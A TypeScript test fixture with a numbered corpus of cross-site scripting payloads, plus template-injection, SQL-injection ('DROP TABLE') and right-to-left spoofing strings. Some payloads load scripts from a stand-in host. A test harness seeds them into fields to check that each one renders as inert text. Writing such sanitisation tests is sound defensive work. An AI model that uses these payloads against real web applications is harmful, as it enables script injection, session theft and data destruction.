/**
 * Markup and script payloads for the hostile account. The stand-in services put
 * them into every text field they send for demo.hostile; the end-to-end walk
 * imports the same list to check that each one shows as text and runs nothing.
 *
 * Every payload that manages to run leaves a trace the walk looks for: a dialog
 * (alert, confirm, prompt), the flag `window.__pwned`, or a request to
 * HOSTILE_HOST. "#" in a payload is its number in the corpus, so a trace names
 * the payload that left it.
 */

/** An address no real service uses; a request to it means a payload ran or loaded. */
export const HOSTILE_HOST = 'hostile.example.test';
const H = `https://${HOSTILE_HOST}`;

const PAYLOADS: readonly string[] = [
  // Tags with handlers.
  '<img src=x onerror=alert(#)>',
  '<img src="x" onerror="window.__pwned=#">',
  '<svg onload=alert(#)>',
  '<body onload=alert(#)>',
  '<iframe onload="window.__pwned=#"></iframe>',
  '<input autofocus onfocus=alert(#)>',
  '<details open ontoggle=alert(#)>',
  '<video><source onerror="window.__pwned=#"></video>',
  '<audio src=x onerror=alert(#)>',
  '<marquee onstart=alert(#)>x</marquee>',
  '<div onmouseover="window.__pwned=#" style="position:fixed;inset:0">hover</div>',
  '<select autofocus onfocus=alert(#)></select>',
  '<textarea autofocus onfocus=alert(#)></textarea>',
  '<script>window.__pwned=#</script>',
  '<script src="' + H + '/#.js"></script>',
  '<object data="' + H + '/#.swf"></object>',
  '<embed src="' + H + '/#.swf">',
  '<link rel=stylesheet href="' + H + '/#.css">',
  '<style>@import "' + H + '/#.css";</style>',
  '<meta http-equiv="refresh" content="0;url=' + H + '/#">',
  '<base href="' + H + '/#/">',
  '<form action="' + H + '/#"><button>Go</button></form>',
  '<img src="' + H + '/#.png">',
  // javascript: and data: links.
  '<a href="javascript:alert(#)">click me</a>',
  'javascript:alert(#)',
  '<iframe src="javascript:alert(#)"></iframe>',
  '<a href="data:text/html,<script>alert(#)</script>">data link</a>',
  '<iframe srcdoc="<script>parent.__pwned=#</script>"></iframe>',
  'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg== #',
  '<a href="  JaVaScRiPt:alert(#)">spaced</a>',
  // SVG.
  '<svg><script>alert(#)</script></svg>',
  '<svg><animate onbegin=alert(#) attributeName=x dur=1s>',
  '<svg><a xlink:href="javascript:alert(#)"><text x="20" y="20">svg link</text></a></svg>',
  '<svg><foreignObject><img src=x onerror=alert(#)></foreignObject></svg>',
  '<svg><image href="' + H + '/#.svg"/></svg>',
  // Broken tags.
  '<img src=x onerror=alert(#)//',
  '<<script>script>alert(#)<</script>/script>',
  '<scr<script>ipt>alert(#)</scr</script>ipt>',
  '</title><script>alert(#)</script>',
  '</textarea><script>alert(#)</script>',
  '<!--><img src=x onerror=alert(#)>-->',
  '<![CDATA[<script>alert(#)</script>]]>',
  '<img """><script>alert(#)</script>">',
  // Attribute breakouts.
  '"><img src=x onerror=alert(#)>',
  "'><svg onload=alert(#)>",
  '" onmouseover="window.__pwned=#" x="',
  "' autofocus onfocus='alert(#)' x='",
  'javascript:/*--></title></style></textarea></script><svg/onload=alert(#)>',
  // Entity tricks.
  '&lt;script&gt;alert(#)&lt;/script&gt;',
  '&#60;img src=x onerror=alert(#)&#62;',
  '&amp;lt;b&amp;gt;not bold #&amp;lt;/b&amp;gt;',
  '&#x3C;svg onload=alert(#)&#x3E;',
  '\\u003cscript\\u003ealert(#)\\u003c/script\\u003e',
  '%3Cscript%3Ealert(#)%3C%2Fscript%3E',
  // Template and query syntax that other engines would run.
  '${alert(#)}',
  "{{constructor.constructor('alert(#)')()}}",
  '<!--?lit$1234$-->#',
  "Robert'); DROP TABLE items;-- #",
  ']]></UserProfile><UserProfile UID="#">',
  '"},{"code":"#',
  // Very long and right-to-left texts.
  'L'.repeat(2000) + '<img src=x onerror=alert(#)>',
  'W#' + 'x'.repeat(400),
  '\u202Egnp.exe<b>#</b>\u202C',
  'שלום <b>עולם</b> # مرحبا',
  '\u200F\u202Bمرحبا <img src=x onerror=alert(#)>\u202C',
  'Z̸̢͓̈a̵̛̝l̷̙̿g̴̣̈o̶̜͝ #',
  'zero\u200Bwidth\u2028line\u2029para #',
];

/** The corpus, each payload with its own number in place of "#". */
export const HOSTILE_CORPUS: readonly string[] = PAYLOADS.map((p, i) => p.replaceAll('#', String(i + 1)));

/** Payload number i (wrapping around), for seeds that fill one field per record. */
export function hostileText(i: number): string {
  const n = HOSTILE_CORPUS.length;
  return HOSTILE_CORPUS[((i % n) + n) % n];
}

/** A short text that stands for payload i where a field has a length limit (names, codes). */
export function hostileShort(i: number, max = 40): string {
  return hostileText(i).slice(0, max);
}
